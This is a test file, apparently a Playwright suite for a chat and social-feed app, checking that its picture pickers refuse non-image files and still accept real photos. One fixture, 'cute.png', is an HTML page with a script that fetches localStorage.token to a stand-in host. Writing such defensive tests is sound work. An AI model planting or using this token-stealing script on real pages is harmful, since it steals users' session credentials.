// The picture pickers take pictures only, told by their content: a text file, or a web page
// named ".png", chosen in the chat's or the feed's picker is refused with a toast, nothing is
// uploaded and no picture message goes out; a real picture still goes.

import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { mqttSpy, openPhone, shot, startStack, testPicture, type MqttSpy, type Stack } from './harness'

const A = { id: 10001, nickName: '林间晚风', avatar: '/static/pic/avatar-1.svg', sex: '0' }
const B = { id: 10002, nickName: '小鹿乱撞', avatar: '/static/pic/avatar-2.svg', sex: '1' }

const CHAT = 'pages/message/chat'
const PUBLISH = 'pages/trends/publish'
const NOT_FILES: { name: string; mimeType: string; buffer: Buffer }[] = [
  { name: 'note.txt', mimeType: 'text/plain', buffer: Buffer.from('周末一起去爬山吧') },
  { name: 'cute.png', mimeType: 'image/png', buffer: Buffer.from('<!doctype html><script>fetch("//x/?" + localStorage.token)</script>') },
]

let stack: Stack
let spy: MqttSpy

beforeAll(async () => {
  stack = await startStack()
  spy = await mqttSpy(stack, ['chat_list_pub_service'])
})
afterAll(async () => {
  await spy?.close()
  await stack?.close()
})

async function openAs(hash: string): Promise<Page> {
  await stack.control.patchState({ tokens: { 'pickers-road': A.id } })
  const phone = await openPhone(stack, {
    storage: { token: 'pickers-road', userInfo: { ...A, avatar: stack.url + A.avatar } },
    system: { platform: 'android', osName: 'android', oaid: 'road-oaid', isEmulator: false },
    hash,
  })
  await phone.page.locator('.splash').waitFor({ state: 'detached', timeout: 10_000 })
  return phone.page
}

const frame = (page: Page, route: string) => page.locator(`.page-frame[data-route="${route}"]`)
const uploads = async () => (await stack.control.requests('/user/upload')).length
const pictureMessages = () => spy.messages.filter((m) => (m.json as { msgType?: unknown } | undefined)?.msgType === 4).length

async function choose(page: Page, open: () => Promise<void>, file: (typeof NOT_FILES)[number]) {
  const chooser = page.waitForEvent('filechooser')
  await open()
  await (await chooser).setFiles(file)
}

describe('picture pickers', () => {
  it.each(NOT_FILES.map((f) => [f.name, f] as const))('the chat refuses %s and sends no picture', async (_name, file) => {
    const page = await openAs(`#/${CHAT}?conversationID=${B.id}&producerName=${encodeURIComponent(B.nickName)}`)
    const chat = frame(page, CHAT)
    await chat.getByRole('button', { name: '图片' }).waitFor()
    const [uploadsBefore, sentBefore] = [await uploads(), pictureMessages()]
    const shown = await chat.locator('img.bubble--picture').count()
    await choose(page, () => chat.getByRole('button', { name: '图片' }).click(), file)
    await expect.poll(() => page.locator('.van-toast').innerText()).toContain('请选择图片文件')
    await page.waitForTimeout(500)
    expect(await uploads()).toBe(uploadsBefore)
    expect(pictureMessages()).toBe(sentBefore)
    expect(await chat.locator('img.bubble--picture').count()).toBe(shown)
    await shot(page, `pickers-chat-${file.name}`)

    // A real picture after the refusal still goes out.
    await choose(page, () => chat.getByRole('button', { name: '图片' }).click(), { name: 'photo.jpg', mimeType: 'image/jpeg', buffer: testPicture() })
    await expect.poll(() => chat.locator('img.bubble--picture').count(), { timeout: 8_000 }).toBe(shown + 1)
    expect(await uploads()).toBe(uploadsBefore + 1)
  })

  it('the feed\'s grid refuses both, keeping the pictures chosen with them', async () => {
    const page = await openAs(`#/${PUBLISH}`)
    const publish = frame(page, PUBLISH)
    const add = () => publish.locator('.image-grid__add').click()
    const before = await uploads()
    for (const file of NOT_FILES) {
      await choose(page, add, file)
      await expect.poll(() => page.locator('.van-toast').innerText()).toContain('请选择图片文件')
      await page.locator('.van-toast').waitFor({ state: 'hidden' })
    }
    expect(await uploads()).toBe(before)
    expect(await publish.locator('.image-grid__tile').count()).toBe(0)

    const chooser = page.waitForEvent('filechooser')
    await add()
    await (await chooser).setFiles([...NOT_FILES, { name: 'rain.png', mimeType: 'image/png', buffer: testPicture() }])
    await expect.poll(() => publish.locator('.image-grid__tile').count(), { timeout: 8_000 }).toBe(1)
    expect(await uploads()).toBe(before + 1)
    await page.locator('.van-toast').waitFor({ state: 'hidden' })
    await shot(page, 'pickers-feed')
  })
})
